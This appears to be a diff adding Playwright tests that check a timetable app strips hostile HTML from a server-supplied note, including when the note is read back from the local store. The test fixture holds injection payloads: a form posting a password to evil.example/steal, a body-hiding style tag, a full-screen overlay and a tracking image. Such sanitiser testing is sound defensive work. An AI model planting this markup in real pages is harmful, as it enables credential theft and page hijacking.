@@ -1,6 +1,7 @@
 // The timetable data and the semester timetable: the 10-minute shortcut, the kept copy
 // when the server cannot be reached, never another user's timetable, and the drawing.
 import type { Page } from "@playwright/test";
+import { TIMETABLES } from "../../standin/data/timetables.ts";
 import { expect, test } from "../support/fixtures.ts";
 
 const ALL = "MyApp/a_myclassAll.html";
@@ -216,6 +217,75 @@ test.describe("the power note", () => {
     await page.waitForLoadState("load");
     expect(scripts.length).toBeGreaterThan(0);
     expect(scripts.filter((u) => /dompurify|serverMarkup/i.test(u))).toEqual([]);
+  });
+
+  // A note that tries to restyle the screen, post a form, cover everything, load an
+  // outside image and send the user away with a plain link.
+  const HOSTILE = [
+    "<p>冷氣電源可於上課前 10 分鐘至下課時開關。</p>",
+    "<style>body{display:none}</style>",
+    '<form action="https://evil.example/steal" method="post"><input name="pw"><button>送出</button></form>',
+    '<p>問題請洽 <a href="https://www.tarvo.example/power">總務處</a></p>',
+    '<div style="position:fixed;inset:0;z-index:9999;background:#fff">蓋住</div>',
+    '<img src="https://evil.example/t.png" alt="">',
+  ].join("");
+  for (const [who, userID, shown] of [
+    ["a teacher, who sees the note", "T00123", true],
+    ["a student, whose note stays hidden", "410912345", false],
+  ] as const) {
+    test(`a hostile note changes nothing else on the screen: ${who}`, async ({ page, open, signIn, standin }) => {
+      const outside: string[] = [];
+      page.on("request", (r) => {
+        if (new URL(r.url()).hostname.endsWith("evil.example")) outside.push(r.url());
+      });
+      await signIn(userID, "Android");
+      standin.script(MYCLASS, { json: { ...TIMETABLES[userID], PowerHelp: HOSTILE } });
+      await open(ALL, "Android");
+      const note = page.locator("#divPowerHelp");
+      await expect(note).toContainText("問題請洽 總務處");
+      if (shown) await expect(note).toBeVisible();
+      else await expect(note).toBeHidden();
+      await expect(note.locator("form, input, button, style, [style], img")).toHaveCount(0);
+      // the screen shows, and nothing lies over it
+      await expect(page.getByRole("heading", { name: "學期課表" })).toBeVisible();
+      await expect(list(page).locator(".list").first()).toBeVisible();
+      const onTop = await page.evaluate(() => {
+        const h = document.querySelector("h1") as HTMLElement;
+        const r = h.getBoundingClientRect();
+        return document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2) === h;
+      });
+      expect(onTop).toBe(true);
+      expect(outside).toEqual([]);
+    });
+  }
+
+  test("a link in the note opens through the system, and the screen stays", async ({ page, open, signIn, standin }) => {
+    await signIn("T00123", "iOS");
+    standin.script(MYCLASS, { json: { ...TIMETABLES.T00123, PowerHelp: HOSTILE } });
+    const shell = await open(ALL, "iOS");
+    await page.locator("#divPowerHelp").getByText("總務處").click();
+    await expect
+      .poll(() => shell?.callsOf("open").map((c) => c.args))
+      .toEqual([["https://www.tarvo.example/power", "_system", "location=yes"]]);
+    expect(page.url()).toMatch(/\/MyApp\/a_myclassAll\.html$/);
+  });
+
+  test("a note kept in the store goes through the same sanitiser when it is read back", async ({
+    page,
+    open,
+    signIn,
+    seedStore,
+  }) => {
+    await page.clock.install({ time: NOW });
+    await signIn("T00123", "desktop");
+    // a fresh kept timetable: no request, the note comes from the store alone
+    await seedStore({ ...kept("T00123", "2026/12/22 09:25:00"), MyClassPowerHelp: HOSTILE });
+    await open(ALL, "desktop");
+    const note = page.locator("#divPowerHelp");
+    await expect(note).toContainText("問題請洽 總務處");
+    await expect(note.locator("form, style, [style], img")).toHaveCount(0);
+    await expect(note.locator("a")).toHaveAttribute("data-url", "https://www.tarvo.example/power");
+    await expect(list(page)).toContainText("kept course");
   });
 
   test("is kept sanitised, and a reply without one keeps the old note", async ({ page, open, signIn, standin }) => {
